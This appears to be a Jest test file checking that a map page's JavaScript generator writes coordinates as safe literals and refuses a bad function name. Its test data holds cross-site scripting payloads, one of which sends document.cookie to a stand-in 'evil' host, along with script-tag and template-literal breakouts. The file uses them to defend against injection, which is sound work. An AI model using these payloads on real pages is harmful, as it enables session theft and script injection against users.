/*
 * Checks how a position is written into a JavaScript call for a map page, and that text in it
 * arrives as data. Expected source strings cover the ordinary values; for difficult texts the
 * generated statement is run and the argument it delivers is compared.
 */
import { buildPositionCall, jsLiteral, positionValue } from "./map_js";

describe("the position call", () => {
  it.each([
    ["reals", [113.6, 34.7], "setLocation([113.6, 34.7])"],
    ["the default position", [120.121288, 30.222724], "setLocation([120.121288, 30.222724])"],
    ["integers as plain digits", [120, 30], "setLocation([120, 30])"],
    ["plain decimal texts as numbers", ["112.4502", "-34.61"], "setLocation([112.4502, -34.61])"],
    ["other texts as strings", ["1e3", " 112.4"], 'setLocation(["1e3", " 112.4"])'],
    ["leading zeros as strings (not octal)", ["007", "0.5"], 'setLocation(["007", 0.5])'],
    ["missing values as null", [undefined, null], "setLocation([null, null])"],
  ])("writes %s", (_, position, expected) => {
    // Only plain decimal text becomes a number: "1e3" has an exponent, " 112.4" a leading space
    // and "007" leading zeros, so these stay quoted.
    expect(buildPositionCall("setLocation", position)).toBe(expected);
  });

  it.each([
    "1]);alert(document.cookie);//",
    "1\"]);fetch('//evil/'+document.cookie);(\"",
    "</script><script>alert(1)</script>",
    "1\u2028alert(1)",
    "${alert(1)}`",
  ])("keeps the hostile text %j a string literal", (text) => {
    const code = buildPositionCall("setLocation", [text, "30"]);
    const received: unknown[] = [];
    // Run the statement with only the page function in scope: it must make exactly one call
    // whose argument is the text itself.
    new Function("setLocation", code)((p: unknown) => received.push(p));
    // The outer array lists the calls, so one entry means one call. "30" is plain decimal text and
    // therefore arrives as the number 30.
    expect(received).toEqual([[text, 30]]);
  });

  it("refuses a function name that is not an identifier", () => {
    // The name is written into the source unquoted, so it is checked before the call is put
    // together.
    expect(() => buildPositionCall("alert(1);f", [1, 2])).toThrow(/not a function name/);
  });

  it.each([
    [Number.NaN, "null"],
    [Number.POSITIVE_INFINITY, "null"],
    [true, "true"],
    [{ lat: 1 }, "null"],
  ])("writes %p as %s", (value, expected) => {
    expect(jsLiteral(value)).toBe(expected);
  });

  it("gives the web page the same values the statement would", () => {
    expect(["112.45", "abc", 7, undefined].map(positionValue)).toEqual([112.45, "abc", 7, null]);
  });
});
